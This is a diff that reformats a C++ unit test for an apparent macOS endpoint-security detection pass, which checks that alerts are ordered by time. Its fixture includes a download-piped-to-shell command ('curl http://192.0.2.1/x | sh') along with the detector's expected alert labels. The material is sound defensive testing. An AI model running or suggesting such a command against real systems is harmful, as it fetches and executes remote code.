@@ -79,17 +79,21 @@ TEST_F(DetectionPass, SortsByTimeKeepingCreationOrderOnTies)
 {
     const std::vector<ESEvent> events = {
         Ev("su", 1, 30).detail("late"),
-        Ev("exec", 2, 10).by(platform("/bin/zsh")).on(platform("/usr/bin/curl")).args({"curl", "http://192.0.2.1/x", "|", "sh"}),
+        Ev("exec", 2, 10)
+            .by(platform("/bin/zsh"))
+            .on(platform("/usr/bin/curl"))
+            .args({"curl", "http://192.0.2.1/x", "|", "sh"}),
         Ev("sudo", 3, 10).detail("tie"),
         Ev("gatekeeper_user_override", 4, 0).detail("early"),
     };
-    EXPECT_EQ(lines(runOn(events)), (std::vector<std::string>{
-                                        "Gatekeeper overridden [medium] T1553.001: early",
-                                        "Download piped to shell [high] T1059.004: curl http://192.0.2.1/x | sh",
-                                        "Tool transfer to unusual location [medium] T1105: curl http://192.0.2.1/x | sh",
-                                        "sudo [low] T1548.003: tie",
-                                        "su [low] T1548: late",
-                                    }));
+    EXPECT_EQ(lines(runOn(events)),
+        (std::vector<std::string>{
+            "Gatekeeper overridden [medium] T1553.001: early",
+            "Download piped to shell [high] T1059.004: curl http://192.0.2.1/x | sh",
+            "Tool transfer to unusual location [medium] T1105: curl http://192.0.2.1/x | sh",
+            "sudo [low] T1548.003: tie",
+            "su [low] T1548: late",
+        }));
 }
 
 TEST_F(DetectionPass, IdsAreCanonicalAndUnique)
